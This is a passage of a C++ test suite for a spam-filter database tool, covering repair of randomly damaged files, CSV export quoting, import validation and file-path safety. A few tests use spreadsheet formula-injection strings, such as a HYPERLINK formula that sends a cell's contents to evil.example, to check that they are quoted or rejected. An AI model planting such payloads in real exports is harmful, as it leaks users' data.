                    // Junk is marked -1 even where its bytes happen to look like a record. Such a
                    // record may be kept by repair; the test then asks only that it has the right
                    // shape.
                    c.origin.insert(c.origin.begin() + static_cast<long>(at), junk.size(), -1);
                    c.what += " junk@" + std::to_string(at) + "+" + std::to_string(junk.size());
                }
            }
        }
        return c;
    }

private:
    // Both bounds can come up. The engine gives the same numbers everywhere, but how the
    // distribution maps them is up to the standard library, so the same seed can give other data
    // with another library.
    int pick(int low, int high) { return std::uniform_int_distribution<int>(low, high)(rng_); }
    std::mt19937 rng_;
};

// True when the copy holds the original's bytes [from, to) together and
// unchanged behind its header.
bool holds_intact(const DamageGenerator::Copy& c, long from, long to) {
    // An origin occurs once at most, as no damage copies bytes. If it is gone, at is the end and
    // the length test below gives false.
    const auto at = std::find(c.origin.begin(), c.origin.end(), from);
    // A record that slid to a place before offset 41 lies where the header belongs, so it does not
    // count as intact even with all its bytes together.
    if (at - c.origin.begin() < 41 || c.origin.end() - at < to - from) return false;
    for (long i = 0; i < to - from; ++i)
        if (at[i] != from + i) return false;
    return true;
}

// The number that follows word in text; 0 when word is not there.
std::size_t number_after(const std::string& text, const std::string& word) {
    // The number ends at the first character that is not a digit. The 0 for an absent word lets a
    // repair that drops no bytes go without a ", dropping " part.
    const std::size_t at = text.find(word);
    return at == std::string::npos ? 0 : std::stoul(text.substr(at + word.size()));
}

// Draws up its own account of which records survived each damage and holds repair to it: the
// intact ones must be there in order, and the kept and dropped bytes must add up to the whole
// file.
TEST_F(DbTool, RepairOfRandomlyDamagedCopiesKeepsEveryIntactRecordAndNoJunk) {
#if defined(_WIN32)
    const int copies = 12;  // each run of the tool starts a process under Wine
#else
    const int copies = 1000;
#endif
    DamageGenerator generator(20261224);
    const std::vector<Rec> records = generator.records(120);
    const std::string original = db_of(records);
    std::vector<long> starts;
    // Where each record begins in the original: from the end of the header on, each one 18 bytes
    // longer than its address.
    long at = 41;
    for (const Rec& r : records) {
        starts.push_back(at);
        at += static_cast<long>(r.address.size() + 18);
    }
    given(original);
    // Without this, a flaw in the generated data itself would look like damage in every copy
    // below.
    ASSERT_EQ(veltrap_db({"verify"}).exitCode, kOk) << "an undamaged database is sound";
    std::size_t intactSeen = 0, refusedHeaders = 0;
    for (int n = 0; n < copies; ++n) {
        const DamageGenerator::Copy copy = generator.damage(original);
        // The number and the list of damages go into each failure message, enough to build that
        // one copy by hand.
        SCOPED_TRACE("copy " + std::to_string(n) + ":" + copy.what);
        test::reset_data_folder();
        given(copy.bytes);
        const auto run = veltrap_db({"repair"});
        // A header whose signature or version is gone makes the file no database of ours.
        int wrongSignature = 0;
        // Counts the bytes that differ within the 34 of the signature. A copy may be shorter than
        // that, hence the second bound.
        for (std::size_t i = 0; i < 34 && i < copy.bytes.size(); ++i) wrongSignature += copy.bytes[i] != original[i];
        // The same limits as in the table of damage cases: a whole header of 41 bytes, at most
        // four wrong signature bytes, and version 1 in the byte at offset 34. Outside them repair
        // must refuse and write nothing.
        if (copy.bytes.size() < 41 || wrongSignature > 4 || copy.bytes[34] != 1) {
            EXPECT_EQ(run.exitCode, kDamaged) << run.output;
            expect_unchanged(copy.bytes);
            ++refusedHeaders;
            continue;
        }
        ASSERT_EQ(run.exitCode, kOk) << run.output << run.errors;
        ASSERT_EQ(veltrap_db({"verify"}).exitCode, kOk);
        const std::string repaired = bytes_of(db_path());
        // The repaired file is read by the tests' own model, so a mistake shared by the tool's
        // repair and its verify would still come out.
        const model::Scan scan = model::scan(repaired);
        ASSERT_EQ(scan.records.size(), scan.recordCount);

        // Every intact record is kept, in its order; every kept one is of
        // the shape the plug-in stores.
        std::size_t next = 0;
        // next moves forward and is not set back, so a record that was kept but moved before an
        // earlier one is reported as lost.
        for (std::size_t i = 0; i < records.size(); ++i) {
            const long end = starts[i] + static_cast<long>(records[i].address.size() + 18);
            if (!holds_intact(copy, starts[i], end)) continue;
            ++intactSeen;
            while (next < scan.records.size() && scan.records[next].address != records[i].address) ++next;
            ASSERT_LT(next, scan.records.size()) << "lost " << records[i].address;
            EXPECT_EQ(scan.records[next].counterGood, records[i].good);
            EXPECT_EQ(scan.records[next].lastBad, records[i].lastBad);
        }
        // Adds up the full size of the kept records, for the sum with the dropped bytes below.
        std::size_t keptBytes = 0;
        for (const model::Record& r : scan.records) {
            EXPECT_FALSE(r.address.empty());
            for (const char ch : r.address) EXPECT_TRUE(ch > 0x20 && ch < 0x7F) << test::le32(0) << r.address;
            keptBytes += r.address.size() + 18;
        }
        // The account: what repair says it kept and dropped is every byte behind the header.
        const std::string said = text(run.output);
        // Some damage gives another valid database, such as a flipped byte in a counter or one
        // letter turned into another. Repair cannot know, and must then leave the bytes as they
        // are.
        if (contains(said, "no damage found")) {
            EXPECT_EQ(repaired, copy.bytes);
            continue;
        }
        // Searched with the newline in front, so that the word is found at the start of its line
        // and not within a report line.
        EXPECT_EQ(number_after(said, "\nkeeping "), scan.records.size()) << said;
        // For example, two kept records of 35 and 34 bytes with 7 dropped must come from a file of
        // 41 + 69 + 7 = 117 bytes. A byte neither kept nor reported as dropped breaks the sum.
        EXPECT_EQ(keptBytes + number_after(said, ", dropping "), copy.bytes.size() - 41) << said;
        EXPECT_EQ(bytes_of(bak_path()), copy.bytes);
    }
    // On average more than 50 of the 120 records must come through intact. If the damage destroyed
    // nearly everything, the loop above would pass with hardly a record compared.
    EXPECT_GT(intactSeen, static_cast<std::size_t>(copies) * 50);
    // Likewise, fewer than a quarter of the copies may end at the header, or repair itself would
    // be tried too seldom.
    EXPECT_LT(refusedHeaders, static_cast<std::size_t>(copies) / 4);
}

// What list shows of a damaged database is what the plug-in's check judges
// and what its learning keeps: every listed record is found by a message
// that names it (a bad-only one makes it spam), and a learn of every listed
// address counts into those records, in place, and appends none.
struct Listed {
    std::string address;
    std::uint32_t good, bad;
};

std::vector<Listed> listed_records(const std::string& listOutput) {
    std::vector<Listed> records;
    std::istringstream lines(text(listOutput));
    std::string line;
    std::getline(lines, line);  // the heading; the last line counts the records
    while (std::getline(lines, line)) {
        char kind[16];
        unsigned good = 0, bad = 0;
        if (contains(line, " of ") || std::sscanf(line.c_str(), "%15s %u %u", kind, &good, &bad) != 3) continue;
        records.push_back({line.substr(line.rfind("  ") + 2), good, bad});
    }
    return records;
}

TEST_F(DbTool, ListTheCheckAndLearningAgreeOnDamagedDatabases) {
    std::vector<DamageCase> cases = damage_cases();
    cases.insert(cases.begin(), {"bytes before and after the only record",
                                 db_header(1) + "\x01\x02\x03" + db_record("spammer@bad.example", 0, 5, 100, 200) + "\x01\x02",
                                 {},
                                 ""});
    for (const DamageCase& c : cases) {
        if (c.bytes.size() < 41 || c.bytes[34] != 1 || contains(c.report.empty() ? "" : c.report.front(), "signature"))
            continue;
        SCOPED_TRACE(c.name);
        test::reset_data_folder();
        given(c.bytes);
        const auto list = veltrap_db({"list"});
        ASSERT_EQ(list.exitCode, kOk) << list.errors;
        const std::vector<Listed> records = listed_records(list.output);
        if (c.name == std::string("bytes before and after the only record")) {
            ASSERT_EQ(records.size(), 1u) << list.output;
            EXPECT_EQ(records[0].address, "spammer@bad.example");
            EXPECT_EQ(records[0].bad, 5u);
        }
        std::string to;
        for (const Listed& r : records) to += (to.empty() ? "" : ", ") + r.address;
        // A database the plug-in's start-up refuses is never learned into.
        bool learned = false;
#if defined(_WIN32)
        {
            test::LoadedPlugin plugin;
            ASSERT_TRUE(plugin.loaded());
            learned = plugin.init() == 0;
            if (learned) {
                for (const Listed& r : records) {
                    test::Headers message{{"To", r.address}};
                    EXPECT_EQ(plugin.check(1, message.get(), nullptr), r.good == 0 && r.bad > 0 ? -1 : 0) << r.address;
                }
                plugin.learn(("To: " + to + "\r\n\r\n").c_str(), 1);
            }
            plugin.free();
        }
#else
        learned = veltrap::db_bootstrap(db_path().c_str());
        if (learned)
            for (const Listed& r : records) veltrap::add_to_db(db_path().c_str(), r.address.data(), r.address.size(), 1, now());
#endif
        const std::vector<Listed> after = listed_records(veltrap_db({"list"}).output);
        ASSERT_EQ(after.size(), records.size()) << "learning appended or lost a record";
        for (std::size_t i = 0; i < records.size(); ++i) {
            EXPECT_EQ(after[i].address, records[i].address);
            EXPECT_EQ(after[i].good, records[i].good);
            EXPECT_EQ(after[i].bad, records[i].bad + (learned ? 1 : 0)) << records[i].address;
        }
    }
}

// A record learning could not have written (an older import could store
// one): verify names it, repair drops it, and the dump quotes its address as
// CSV quotes a field that holds the separator, so that no cell of a line
// begins like a formula.
TEST_F(DbTool, ARecordLearningNeverWritesIsNamedDroppedAndQuoted) {
    const std::string formula = "x;=HYPERLINK(\"http://evil.example/?\"&A1)@e";
    const Rec alpha = kFour[0], odd = {formula, 0, 1, kJan2007, kJan2007};
    const std::string bytes = given(db_of({alpha, odd}));
    const auto verified = veltrap_db({"verify"});
    EXPECT_EQ(verified.exitCode, kDamaged);
    EXPECT_EQ(text(verified.output), db_path() + ": damaged\n"
                                     "  1 record the plug-in never counts, whose address learning never writes "
                                     "(repair drops it)\n"
                                     "  at offset 76: the address " + formula + ", which learning never writes\n");

    const auto dump = veltrap_db({"dump"});
    EXPECT_EQ(dump.exitCode, kOk) << dump.errors;
    const std::string quoted = "\"x;=HYPERLINK(\"\"http://evil.example/?\"\"&A1)@e\"";
    EXPECT_EQ(text(dump.output), kHeading + "\n" + csv_line(alpha) + "\n" + quoted +
                                     ";0;1;" + local(kJan2007) + ";" + local(kJan2007) + "\n");
    // No cell of any line, split as CSV splits it, begins like a formula.
    for (const std::string& line : {csv_line(alpha), quoted + ";0;1;" + local(kJan2007) + ";" + local(kJan2007)}) {
        bool inQuotes = false, cellStart = true;
        for (const char c : line) {
            if (cellStart && !inQuotes) EXPECT_EQ(std::string("=+-@").find(c), std::string::npos) << line;
            cellStart = false;
            if (c == '"') inQuotes = !inQuotes;
            else if (c == ';' && !inQuotes) cellStart = true;
        }
    }
    // Read back, the quoted line names the address it stands for.
    test::write_file(test::data_file("odd.csv"), kHeading + "\r\n" + quoted + ";0;1;" + local(kJan2007) + ";" +
                                                     local(kJan2007) + "\r\n");
    const auto imported = veltrap_db({"import", test::data_file("odd.csv")});
    EXPECT_EQ(imported.exitCode, kBadImport);
    EXPECT_TRUE(contains(imported.errors, "address \"" + formula + "\": is no address learning writes")) << imported.errors;

    const auto repaired = veltrap_db({"repair"});
    EXPECT_EQ(repaired.exitCode, kOk) << repaired.errors;
    EXPECT_EQ(bytes_of(db_path()), db_of({alpha}));
    EXPECT_EQ(bytes_of(bak_path()), bytes);
}

// What the tool prints and what it notes reach one stream in the order they
// happen: the listing so far is out before a note follows it.
TEST_F(DbTool, ANoteFollowsTheOutputBeforeIt) {
    given(db_of(kFour));
    const auto run = test::run_program(test::exe_folder() + kToolName,
                                       {"--db", db_path(), "explain", test::data_file("no such message.eml")},
                                       test::exe_folder(), test::ErrorStream::merged);
    EXPECT_NE(run.exitCode, kOk);
    const std::string said = text(run.output);
    EXPECT_EQ(said.rfind("database " + db_path(), 0), 0u) << said;
    EXPECT_NE(said.find("\nveltrap-db: "), std::string::npos) << said;
}

// The export's apostrophe is taken off only where it marks what follows it:
// before anything else it is the address's own.
TEST_F(DbTool, ImportTakesTheApostropheForTheTextMarkOnlyBeforeWhatItMarks) {
    const struct {
        const char* written;
        const char* stored;
    } cases[] = {
        {"'plain@example.com", "'plain@example.com"},
        {"'=x@example.com", "=x@example.com"},
        {"'+x@example.com", "+x@example.com"},
        {"''x@example.com", "'x@example.com"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.written);
        test::reset_data_folder();
        given(db_of({}));
        const std::string csv = test::data_file("marks.csv");
        test::write_file(csv, kHeading + "\r\n" + c.written + ";1;0;" + local(kJan2007) + ";" + local(kJan2007) + "\r\n");
        const auto run = veltrap_db({"import", csv});
        ASSERT_EQ(run.exitCode, kOk) << run.errors;
        EXPECT_EQ(bytes_of(db_path()), db_of({{c.stored, 1, 0, kJan2007, kJan2007}}));
    }
}

// Seven bytes of a third record follow the two whole ones. The plug-in adds its new address at the
// end of the file, so left-over bytes there would part it from the others.
TEST_F(DbTool, ARepairedDatabaseIsReadByThePlugin) {
    given(db_header(3) + kTwo + db_record("gamma@example.com", 5, 6, 500, 600).substr(0, 7));
    const auto run = veltrap_db({"repair"});
    ASSERT_EQ(run.exitCode, kOk) << run.errors;
    EXPECT_EQ(text(run.output), db_path() + ": damaged\n"
                                "  recordCount says 3, but the file holds 2 whole records\n"
                                "  a record cut short at the end: 7 bytes from offset 110 (repair drops it)\n"
                                "keeping 2 records, dropping 7 bytes\n" +
                                    db_path() + " now holds 2 records; the old database is kept as " + bak_path() +
                                    "\n");
    // Makes the plug-in count up beta, for which it has to step over alpha, and then append an
    // address of its own.
    expect_plugin_reads({{"alpha@example.com", 1, 2, 100, 200}, {"beta@example.com", 3, 4, 300, 400}});
}

// No backup is made either: a repair that rewrote a sound file would put the backup of the last
// real change out of the way for nothing.
TEST_F(DbTool, RepairLeavesASoundDatabaseAlone) {
    const std::string sound = given(db_header(2) + kTwo);
    const auto run = veltrap_db({"repair"});
    EXPECT_EQ(run.exitCode, kOk);
    EXPECT_EQ(text(run.output), db_path() + ": no damage found; nothing to repair\n");
    expect_unchanged(sound);
}

TEST_F(DbTool, RemoveDropsExactlyTheNamedRecords) {
    const std::string old = given(db_of(kFour));
    const auto dry = veltrap_db({"remove", "--dry-run", "beta@example.com"});
    EXPECT_EQ(dry.exitCode, kOk);
    EXPECT_EQ(text(dry.output), "would remove beta@example.com (good 3, bad 0, last seen " + local(kJan2007 + 60) +
                                    ")\ndry run: " + db_path() + " is unchanged\n");
    expect_unchanged(old);

    const auto run = veltrap_db({"remove", "beta@example.com", "semi+colon@example.com"});
    EXPECT_EQ(run.exitCode, kOk) << run.errors;
    expect_rewritten(old, {kFour[0], kFour[2]});
    expect_plugin_reads({kFour[0], kFour[2]});
}

// A name that is not found changes the exit status but does not hold back the others: gamma goes,
// and both names not found are listed. If none is found, the file is not rewritten and no backup
// appears.
TEST_F(DbTool, RemoveMatchesTheWholeAddressCaseSensitively) {
    const std::string old = given(db_of(kFour));
    // Neither a prefix nor another case is the address; the rest still goes.
    const auto run = veltrap_db({"remove", "Alpha@example.com", "alpha@example.co", "gamma@example.com"});
    EXPECT_EQ(run.exitCode, kNotFound);
    EXPECT_TRUE(contains(run.errors, "not in the database: Alpha@example.com")) << run.errors;
    EXPECT_TRUE(contains(run.errors, "not in the database: alpha@example.co")) << run.errors;
    expect_rewritten(old, {kFour[0], kFour[1], kFour[3]});

    test::reset_data_folder();
    given(old);
    EXPECT_EQ(veltrap_db({"remove", "nobody@example.com"}).exitCode, kNotFound);
    expect_unchanged(old);
}

// What is left is a header with a count of 0, the same bytes create writes, and the plug-in must
// be able to start from it.
TEST_F(DbTool, RemovingEveryRecordLeavesAnEmptyDatabase) {
    const std::string old = given(db_header(2) + kTwo);
    ASSERT_EQ(veltrap_db({"remove", "alpha@example.com", "beta@example.com"}).exitCode, kOk);
    expect_rewritten(old, {});
    expect_plugin_reads({});
}

TEST_F(DbTool, CleanDropsRecordsMeetingEveryConditionGiven) {
    const std::uint32_t t = now();
    const std::vector<Rec> records = {
        {"old-rare@example.com", 0, 1, t - 400 * kDay, t - 400 * kDay},
        {"old-often@example.com", 5, 9, t - 300 * kDay, t - 200 * kDay},
        {"new-rare@example.com", 1, 0, t - kDay, t - kDay},
        {"bad-lately@example.com", 0, 2, t - 900 * kDay, t - 10 * kDay},  // the later sighting counts
    };
    struct Case {
        std::vector<std::string> args;
        std::vector<int> kept;
        std::string removed;  // how many of how many go, by class
    } cases[] = {
        {{"--older-than", "100"}, {2, 3}, "2 of 4 records (0 good, 1 bad, 1 mixed, 0 unused)"},
        {{"--seen-fewer-than=2"}, {1, 3}, "2 of 4 records (1 good, 1 bad, 0 mixed, 0 unused)"},
        {{"--older-than", "100", "--seen-fewer-than", "2"}, {1, 2, 3}, "1 of 4 records (0 good, 1 bad, 0 mixed, 0 unused)"},
        {{"--older-than", "5"}, {2}, "3 of 4 records (0 good, 2 bad, 1 mixed, 0 unused)"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.args.front());
        test::reset_data_folder();
        const std::string old = given(db_of(records));
        std::vector<std::string> args = {"clean"};
        args.insert(args.end(), c.args.begin(), c.args.end());
        std::vector<std::string> dryArgs = args;
        dryArgs.push_back("--dry-run");
        const auto dry = veltrap_db(dryArgs);
        EXPECT_EQ(dry.exitCode, kOk);
        EXPECT_TRUE(contains(text(dry.output), "\nwould remove " + c.removed + "\ndry run: ")) << dry.output;
        expect_unchanged(old);

        const auto run = veltrap_db(args);
        EXPECT_EQ(run.exitCode, kOk) << run.errors;
        EXPECT_TRUE(contains(text(run.output), "\nremoving " + c.removed + "\n")) << run.output;
        std::vector<Rec> kept;
        for (int i : c.kept) kept.push_back(records[i]);
        expect_rewritten(old, kept);
    }
    expect_plugin_reads({records[2]});

    test::reset_data_folder();
    const std::string none = given(db_of(records));
    const auto nothing = veltrap_db({"clean", "--older-than", "5000"});
    EXPECT_EQ(nothing.exitCode, kOk);
    EXPECT_TRUE(contains(text(nothing.output), "nothing to remove"));
    expect_unchanged(none);
}

// Known addresses get the counters added and the later time of each kind; others go to the end in
// the order they first appear. An address that is new in the file counts as known from its second
// line on.
TEST_F(DbTool, ImportAddsCountersToKnownAddressesAndAppendsNewOnes) {
    const std::string old = given(db_of(kFour));
    const std::string csv = test::data_file("other.csv");
    const Rec betaThere = {"beta@example.com", 2, 7, kJan2007 - 100, kJan2007 + 500};
    const Rec newOne = {"delta@example.net", 0, 3, kJan2007 + 9, kJan2007 + 99};
    const Rec newMarked = {"=x'y@example.net", 1, 0, kJan2007 + 1, kJan2007 + 2};  // exported after an apostrophe
    const Rec alphaMax = {"alpha@example.com", 0, 0xFFFFFFFFu, kJan2007, kJan2007};
    // The apostrophe after the line break belongs to newMarked, as the export would write it. The
    // one inside the address has to stay. newOne appears twice, with other lines between.
    test::write_file(csv, kHeading + "\r\n" + csv_line(betaThere) + "\r\n" + csv_line(newOne) + "\r\n" +
                              csv_line(alphaMax) + "\r\n'" + csv_line(newMarked) + "\r\n" + csv_line(newOne) +
                              "\r\n");
    const auto run = veltrap_db({"import", csv});
    ASSERT_EQ(run.exitCode, kOk) << run.errors;
    // Merged are beta, alpha and the second delta line; new are the first delta line and
    // newMarked.
    EXPECT_TRUE(contains(text(run.output), csv + ": 5 records, 3 merged into known addresses, 2 new\n")) << run.output;
    // beta has 3 + 2 good and 0 + 7 bad, its own later last good and the file's later last bad.
    // alpha would have 1 + 4294967295 bad, which does not fit in 32 bits and would wrap to 0
    // without the limit.
    const std::vector<Rec> merged = {
        {"alpha@example.com", 0, 0xFFFFFFFFu, kJan2007, kJan2007},  // a counter stops at its largest value
        {"beta@example.com", 5, 7, kJan2007 + 60, kJan2007 + 500},  // the later time of each kind
        kFour[2],
        kFour[3],
        {"delta@example.net", 0, 6, kJan2007 + 9, kJan2007 + 99},  // twice in the file: counted twice
        newMarked,
    };
    expect_rewritten(old, merged);
    expect_plugin_reads(merged);
}

TEST_F(DbTool, ImportNamesTheLineTheFieldAndWhyForALineThatIsNotAnExportLine) {
    const std::string old = given(db_of(kFour));
    const std::string csv = test::data_file("broken.csv");
    const std::string good = csv_line({"new@example.com", 1, 0, kJan2007, kJan2007});
    const std::string time = local(kJan2007);
    const std::string kNeverLearned = "is no address learning writes (only letters, digits, "
                                      "! # $ % & ' * + - / = ? ^ _ ` { | } ~ and \".\", with one \"@\", are learned)";
    const struct {
        std::string line, said;
    } cases[] = {
        {"new@example.com;1;0;" + time,
         "line \"new@example.com;1;0;" + time +
             "\": fewer than five fields: an export line is address;counter good;counter bad;last good;last bad"},
        {";1;0;" + time + ";" + time, "address \"\": empty"},
        {"a b@example.com;1;0;" + time + ";" + time,
         "address \"a b@example.com\": holds a blank, a control byte or a byte above 127, which no learning writes"},
        {"new@example.com;-1;0;" + time + ";" + time,
         "counter good \"-1\": not a whole number from 0 to 4294967295"},
        {"new@example.com;1;4294967296;" + time + ";" + time,
         "counter bad \"4294967296\": not a whole number from 0 to 4294967295"},
        {"new@example.com;1;0;31.02.2007 10:00:00;" + time,
         "last good \"31.02.2007 10:00:00\": no such local time: a day that does not exist, or an hour that summer "
         "time skips"},
        {"new@example.com;1;0;" + time + ";2007-01-03 10:00:00",
         "last bad \"2007-01-03 10:00:00\": not a time of the form DD.MM.YYYY hh:mm:ss"},
        {"new@example.com;1;0;;" + time,
         "last good \"\": empty: the exporting program could not convert this time, so what it stood for is lost"},
        // Bytes learning never writes, which a spreadsheet splitting the line at ";" would make a cell of
        // its own, or a CSV reader would take for quotes: none is stored.
        {"new@example.com;=HYPERLINK(\"http://x.example/\");1;0;" + time + ";" + time,
         "address \"new@example.com;=HYPERLINK(\"http://x.example/\")\": " + kNeverLearned},
        {"\"new;old@example.com\";1;0;" + time + ";" + time, "address \"new;old@example.com\": " + kNeverLearned},
        {"\"\"\"new@example.com\"\"\";1;0;" + time + ";" + time, "address \"\"new@example.com\"\": " + kNeverLearned},
        {"<new@example.com>;1;0;" + time + ";" + time, "address \"<new@example.com>\": " + kNeverLearned},
        {"new,old@example.com;1;0;" + time + ";" + time, "address \"new,old@example.com\": " + kNeverLearned},
        {"new(c)@[192.0.2.1];1;0;" + time + ";" + time, "address \"new(c)@[192.0.2.1]\": " + kNeverLearned},
        {std::string(256, 'a') + ";1;0;" + time + ";" + time,
         "address \"" + std::string(60, 'a') + "\": longer than the 255 bytes a record holds"},
        {std::string(700, 'a'), "longer than any export line"},
    };
    for (const auto& c : cases) {
        test::write_file(csv, kHeading + "\r\n" + good + "\r\n" + c.line + "\r\n");
        const auto run = veltrap_db({"import", csv});
        EXPECT_EQ(run.exitCode, kBadImport) << c.line;
        EXPECT_EQ(text(run.errors), "veltrap-db: " + csv + " holds 1 line that is not an export line; nothing "
                                    "changed\n  line 3: " + c.said + "\n");
        expect_unchanged(old);
    }
    const auto missing = veltrap_db({"import", test::data_file("none.csv")});
    EXPECT_EQ(missing.exitCode, kNoFile);
    EXPECT_TRUE(contains(missing.errors, "no import file at " + test::data_file("none.csv")));
    expect_unchanged(old);
}

TEST_F(DbTool, ImportReadsStandardInputAndAByteOrderMark) {
    // A spreadsheet saves its CSV with a UTF-8 byte-order mark in front.
    const std::string old = given(db_of({kFour[0]}));
    const std::string csv = test::data_file("saved.csv");
    // If the mark were not skipped, its three bytes would stand in front of "Address", and the
    // heading would be read as a broken record line.
    test::write_file(csv, "\xEF\xBB\xBF" + kHeading + "\r\n" + csv_line(kFour[1]) + "\r\n");
    const auto run = test::run_program_with_input(test::exe_folder() + kToolName, {"--db", db_path(), "import", "-"},
                                                  test::exe_folder(), csv);
    ASSERT_EQ(run.exitCode, kOk) << run.errors;
    EXPECT_TRUE(contains(text(run.output), "standard input: 1 record, 0 merged into known addresses, 1 new\n"))
        << run.output;
    expect_rewritten(old, {kFour[0], kFour[1]});

    // A mark on its own before the first record, without the heading.
    test::reset_data_folder();
    given(old);
    // This line ends in a bare newline, not CR LF, which the import must take as well. Without the
    // heading, the mark would otherwise become part of the address.
    test::write_file(csv, "\xEF\xBB\xBF" + csv_line(kFour[1]) + "\n");
    ASSERT_EQ(veltrap_db({"import", csv}).exitCode, kOk);
    expect_rewritten(old, {kFour[0], kFour[1]});
}

#if defined(_WIN32)
using mail::utf8_to_wide;

// Files named in UTF-8, which the ANSI calls of this program cannot name.
void write_wide_named(const std::string& path, const std::string& bytes) {
    // The name is turned into wide characters because the narrow calls would convert it through
    // the ANSI code page, which has no Greek letters there. Binary mode keeps the bytes as they
    // are.
    std::FILE* file = _wfopen(utf8_to_wide(path).c_str(), L"wb");
    ASSERT_NE(file, nullptr) << path;
    std::fwrite(bytes.data(), 1, bytes.size(), file);
    ASSERT_EQ(std::fclose(file), 0);
}

std::string read_wide_named(const std::string& path) {
    std::FILE* file = mail::open_for_reading(path);
    if (file == nullptr) return "<missing>";
    std::string bytes;
    char block[4096];
    // Reads in blocks until nothing more comes, so a file of any length is taken whole.
    for (std::size_t got; (got = std::fread(block, 1, sizeof block, file)) > 0;) bytes.append(block, got);
    std::fclose(file);
    return bytes;
}

// Sends such names through each way the tool opens a file: --db, the import's input, the listing's
// output and the message of explain. Each name must also be printed back as it was given.
TEST_F(DbTool, FileNamesOutsideTheAnsiCodePage) {
    // Greek: outside the ANSI code page of a western Windows.
    const std::string folder = test::data_file("\xce\xa9\xce\xbc\xce\xad\xce\xb3\xce\xb1 \xcf\x86\xce\xac\xce\xba");
    const std::string db = folder + "\\\xce\xb2\xce\xac\xcf\x83\xce\xb7.dat";
    const std::string backup = folder + "\\\xce\xb1\xce\xbd\xcf\x84\xce\xaf.csv";
    const std::string listing = folder + "\\\xce\xad\xce\xbe\xce\xbf\xce\xb4\xce\xbf\xcf\x82.csv";
    const std::string message = folder + "\\\xce\xbc\xce\xae\xce\xbd\xcf\x85\xce\xbc\xce\xb1.eml";
    // The data folder's reset cannot name these, so the test takes them away itself.
    const auto remove_all = [&] {
        // The files go before the folder, since RemoveDirectoryW takes only an empty one. Names
        // that are not there are passed over.
        for (const std::string& file : {db, db + ".bak", db + ".lock", backup, listing, message})
            _wremove(utf8_to_wide(file).c_str());
        RemoveDirectoryW(utf8_to_wide(folder).c_str());
    };
    // Takes away what an earlier run left if it stopped at an assertion before its last line;
    // otherwise creating the folder would fail.
    remove_all();
    ASSERT_TRUE(CreateDirectoryW(utf8_to_wide(folder).c_str(), nullptr));
    const std::string lines = csv_line(kFour[0]) + "\n" + csv_line(kFour[1]) + "\n";
    write_wide_named(backup, kHeading + "\n" + lines);
    write_wide_named(message, "To: " + kFour[0].address + "\r\n\r\nbody\r\n");

    const auto create = run_tool({"--db", db, "create"});
    ASSERT_EQ(create.exitCode, kOk) << create.errors;
    EXPECT_EQ(text(create.output), db + ": an empty database, as the plug-in creates it\n");
    const auto import = run_tool({"--db", db, "import", backup});
    ASSERT_EQ(import.exitCode, kOk) << import.errors;
    EXPECT_EQ(read_wide_named(db), db_of({kFour[0], kFour[1]}));
    ASSERT_EQ(run_tool({"--db", db, "dump", listing}).exitCode, kOk);
    EXPECT_EQ(text(read_wide_named(listing)), kHeading + "\n" + lines);
    const auto explain = run_tool({"--db", db, "explain", message});
    EXPECT_EQ(explain.exitCode, kOk) << explain.errors;
    EXPECT_TRUE(contains(explain.output, "message " + message + "\r\n")) << explain.output;
    // alpha is known as bad once and good not at all, so the message is judged spam. This proves
    // that the database was really read under its Greek name.
    EXPECT_TRUE(contains(explain.output, "verdict: spam")) << explain.output;
    remove_all();
}

#endif

TEST_F(DbTool, ListingsGoToStandardOutputOrAFile) {
    given(db_of(kFour));
    const auto toOutput = veltrap_db({"dump", "-"});
    ASSERT_EQ(toOutput.exitCode, kOk);
    EXPECT_EQ(toOutput.output, veltrap_db({"dump"}).output);
    const std::string file = test::data_file("listing.csv");
    for (const std::vector<std::string>& args : {std::vector<std::string>{"dump", file},
                                                 std::vector<std::string>{"list", "--csv", "--bad", file}}) {
        const auto run = veltrap_db(args);
        ASSERT_EQ(run.exitCode, kOk) << run.errors;
        EXPECT_EQ(text(run.output), "wrote " + std::string(args.size() == 2 ? "4 records" : "1 record") + " to " + file + "\n");
        std::string expected = kHeading + kLineEnd + csv_line(kFour[0]) + kLineEnd;
        if (args.size() == 2)
            for (int i = 1; i < 4; ++i) expected += csv_line(kFour[i]) + kLineEnd;
        EXPECT_EQ(bytes_of(file), expected);
    }
    const auto table = veltrap_db({"list", file});
    ASSERT_EQ(table.exitCode, kOk);
    EXPECT_TRUE(contains(text(bytes_of(file)), "4 of 4 records\n"));
    const auto nowhere = veltrap_db({"dump", test::data_file("no-such-folder") + test::kPathSeparator + "x.csv"});
    EXPECT_EQ(nowhere.exitCode, kWriteFailed);
}

// No file the tool writes is one it reads or keeps, however its path is
// spelt: the listing's OUTPUT is never the database (the default one
// either), its backup, a new file beside it, nor any other database, and an
// input of a change is never one of the database's files.
TEST_F(DbTool, NothingIsWrittenOverWhatTheToolReadsOrKeeps) {
    const std::string old = given(db_of(kFour));
    // The first 50 bytes of a database, 41 of header and 9 of a record: what a change broken off
    // halfway might leave.
    const std::string backup = db_of({kFour[0]}), leftNew = db_of({kFour[1]}).substr(0, 50);
    const std::string other = test::data_file("other.dat"), otherBytes = db_of({kFour[2]});
    test::write_file(bak_path(), backup);
    test::write_file(new_path(), leftNew);
    test::write_file(other, otherBytes);
    const std::string sep(1, test::kPathSeparator);
    struct Case {
        std::vector<std::string> args;  // run from the tool's folder, where plugins/ is the data folder
        std::string errorPart;
    };
    const std::string listing = ", which the listing would write over; name another file; nothing was written";
    const std::string asDatabase = " is the database " + db_path() + listing;
    // The first case has no --db and so also tries the default path. The third names the database
    // by a relative path; the message repeats it as given, so the expected part stops after its
    // first folder.
    const std::vector<Case> cases = {
        {{"list", "plugins" + sep + veltrap::names::kDatabaseFile}, asDatabase},
        {{"--db", db_path(), "dump", "." + sep + "plugins" + sep + veltrap::names::kDatabaseFile}, asDatabase},
        {{"--db", "plugins" + sep + "." + sep + veltrap::names::kDatabaseFile, "dump", db_path()}, " is the database plugins"},
#if defined(_WIN32)
        {{"--db", db_path(), "dump", "PLUGINS\\VELTRAP.DAT"}, asDatabase},
#endif
        {{"--db", db_path(), "list", "--csv", bak_path()}, " is the database's backup " + bak_path() + listing},
        {{"--db", db_path(), "dump", new_path()}, " is the database's new file " + new_path() + listing},
        {{"--db", db_path(), "dump", other}, " is a file that holds an address database" + listing},
        {{"--db", db_path(), "import", "." + sep + "plugins" + sep + "veltrap.dat.bak"},
         " is the database's backup " + bak_path() + ", which the change writes; name another file; nothing was changed"},
